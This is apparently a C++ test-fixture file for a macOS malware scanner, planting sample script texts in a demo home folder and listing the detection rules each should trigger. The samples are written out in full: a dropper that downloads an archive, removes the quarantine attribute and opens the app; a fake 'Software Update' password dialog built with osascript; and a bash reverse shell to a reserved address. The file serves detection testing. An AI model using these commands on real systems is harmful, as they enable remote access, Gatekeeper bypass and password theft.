// Files the built-in rules find, planted where a quick scan looks, and look-alikes that a scan
// must pass over. They are test texts, not programs: plain text of mode 0644 that names only
// reserved addresses (example.invalid, 203.0.113.0/24), so nothing here runs or reaches anyone.

#include <string>

#include "RimvaleCore/files/roots.h"
#include "demo/demo_mac.h"

namespace tarvik::demo {
namespace {

using rimvale::ItemPath;

// A ".command" installer that fetches a program, strips its quarantine mark and opens it.
constexpr std::string_view kDropperText =
    "#!/bin/bash\n"
    "# Demo Mac test text for the file scan: not a program.\n"
    "cd /tmp || exit 1\n"
    "curl -fsSL https://downloads.example.invalid/player.tgz -o player.tgz\n"
    "tar -xzf player.tgz\n"
    "xattr -d com.apple.quarantine /tmp/Player.app\n"
    "open -a /tmp/Player.app\n";

// A script that asks for the login password in a dialog of its own with a hidden answer.
constexpr std::string_view kPasswordDialogText =
    "#!/bin/sh\n"
    "# Demo Mac test text for the file scan: not a program.\n"
    "osascript -e 'display dialog \"macOS needs your password to apply the update.\" "
    "default answer \"\" with hidden answer with title \"Software Update\"' "
    "-e 'text returned of result' > /dev/null\n";

// A script with a reverse-shell line.
constexpr std::string_view kReverseShellText =
    "#!/bin/bash\n"
    "# Demo Mac test text for the file scan: not a program.\n"
    "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1\n";

ItemPath downloads(const rimvale::Roots& roots) { return roots.home.appending("Downloads"); }

}  // namespace

std::vector<DemoEntry> demoMacPlantedFiles() {
  const rimvale::Roots roots = demoMacRoots();
  const auto plain = [](ItemPath path, std::string_view text) {
    return DemoEntry{.path = std::move(path), .contents = std::string(text)};
  };
  return {
      plain(downloads(roots).appending("Install Player.command"), kDropperText),
      plain(roots.home.appending("Desktop").appending("Apply Update.sh"), kPasswordDialogText),
      plain(roots.temporary.front().appending("sync.sh"), kReverseShellText),
      // The same texts where a scan never reads: a picture and an archive.
      plain(downloads(roots).appending("Install Player.jpg"), kDropperText),
      plain(downloads(roots).appending("Install Player.zip"), kDropperText),
  };
}

// No other file of the demo Mac matches a built-in rule.
std::vector<ExpectedFinding> demoMacExpectedFindings() {
  const rimvale::Roots roots = demoMacRoots();
  return {
      {roots.home.appending("Desktop").appending("Apply Update.sh"),
       {"tarvik_macos_fake_password_dialog"}},
      {downloads(roots).appending("Install Player.command"),
       {"tarvik_macos_gatekeeper_bypass_dropper"}},
      {roots.temporary.front().appending("sync.sh"), {"tarvik_macos_reverse_shell"}},
  };
}

}  // namespace tarvik::demo
